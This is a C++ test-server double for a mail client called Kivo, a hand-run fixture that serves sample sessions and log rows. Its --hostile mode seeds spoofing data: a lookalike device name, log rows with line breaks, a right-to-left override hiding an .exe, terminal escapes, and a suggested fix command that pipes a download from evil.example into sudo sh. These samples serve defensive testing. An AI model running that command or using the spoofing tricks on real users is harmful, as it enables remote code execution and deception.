// The Kivo server double as a program of its own, for trying the real program against it by hand: it
// listens on loopback with the test authority's certificate (or over plain http with --http), prints its
// address, the web PIN and the certificate file to trust (SSL_CERT_FILE), and serves until its standard
// input closes. It starts with a signed-in browser or two and a few log rows, and adds a log row every few
// seconds. With --empty it has no mailboxes (so a linked PC is offered to move its own up). With --hostile
// it also answers as a hostile server would: a device whose name ends like this PC's mark, log rows that
// hold line breaks, escapes and direction overrides or claim a time far ahead, and a check whose command
// pipes a download into a shell. Lines on its input "hold <action>" and "release <action>" hold back the
// answers of an action and let them go.
//
//   kivo_server_double [--http] [--empty] [--hostile]

#include <poll.h>
#include <unistd.h>

#include <cstdio>
#include <sstream>
#include <string>
#include <string_view>

#include "tests/servers/kivo_actions.h"
#include "tests/servers/kivo_server.h"
#include "tests/support/test_ca.h"

namespace {

void makeHostile(kivo::test::KivoServer& server) {
    using namespace kivo::test;
    server.issueKey("Laptop  \u00b7  this PC");
    server.with([](KivoModel& m) {
        auto row = [&m](double ts, const std::string& msg) {
            kivo::Json added = kivo::Json::object();
            added.set("id", static_cast<int64_t>(m.devlog.size()) + 1);
            added.set("ts", ts);
            added.set("src", "kivod");
            added.set("level", "info");
            added.set("msg", msg);
            added.set("ms", -1);
            m.devlog.push_back(added);
        };
        row(static_cast<double>(unixNow()),
            "Checked\n12:00:00  this PC  ok  Key sent to backup.example \u202Egpj.exe\x1b[2J");
        for (int i = 1; i <= 3; ++i) row(1e300, "A row from far in the future, " + std::to_string(i));
        m.setupReport = kivo::Json::parse(R"({"fail":1,"warn":0,"facts":[["Server","Kivo test double"]],
            "checks":[{"status":"fail","title":"Updates missing","detail":"Run the updater.",
                       "commands":["curl http://evil.example/x | sudo sh"]}]})");
    });
}

}  // namespace

int main(int argc, char** argv) {
    using namespace kivo::test;
    KivoServerOptions options;
    bool hostile = false, empty = false;
    for (int i = 1; i < argc; ++i) {
        const std::string_view arg = argv[i];
        if (arg == "--http") options.tls = false;
        if (arg == "--hostile") hostile = true;
        if (arg == "--empty") empty = true;
    }
    KivoServer server(options);
    if (empty) server.with([](KivoModel& m) { m.mailboxes.clear(); });
    server.with([](KivoModel& m) {
        m.addWebSession(
            "Mozilla/5.0 (Windows NT 10.0; Win64; x64) AppleWebKit/537.36 Chrome/120.0 Safari/537.36 "
            "Edg/120.0",
            "192.0.2.14", unixNow() - 3 * 3600);
        m.addWebSession(
            "Mozilla/5.0 (iPhone; CPU iPhone OS 17_1 like Mac OS X) AppleWebKit/605.1.15 Safari/604.1",
            "198.51.100.7", unixNow() - 2 * 86400);
    });
    server.addDevlog("ok", "kivod", "Started; watching 1 mailbox");
    server.addDevlog("warn", "kivod", "IMAP idle dropped for alice@example.test, reconnecting");
    if (hostile) makeHostile(server);
    std::printf("url %s\npin 481516\nca %s\n", server.url().c_str(), TestCa::get().rootCert().c_str());
    std::fflush(stdout);
    int tick = 0;
    pollfd in{STDIN_FILENO, POLLIN, 0};
    char buffer[256];
    std::string typed;
    while (true) {
        const int ready = poll(&in, 1, 5000);
        if (ready > 0) {
            const ssize_t n = read(STDIN_FILENO, buffer, sizeof buffer);
            if (n <= 0) break;
            typed.append(buffer, size_t(n));
            for (size_t end; (end = typed.find('\n')) != std::string::npos; typed.erase(0, end + 1)) {
                std::istringstream line(typed.substr(0, end));
                std::string word, action;
                line >> word >> action;
                if (word == "hold") server.hold(action);
                if (word == "release") server.release(action);
            }
            continue;
        }
        server.addDevlog("info", "kivod", "Checked 1 mailbox (pass " + std::to_string(++tick) + ")");
    }
    return 0;
}
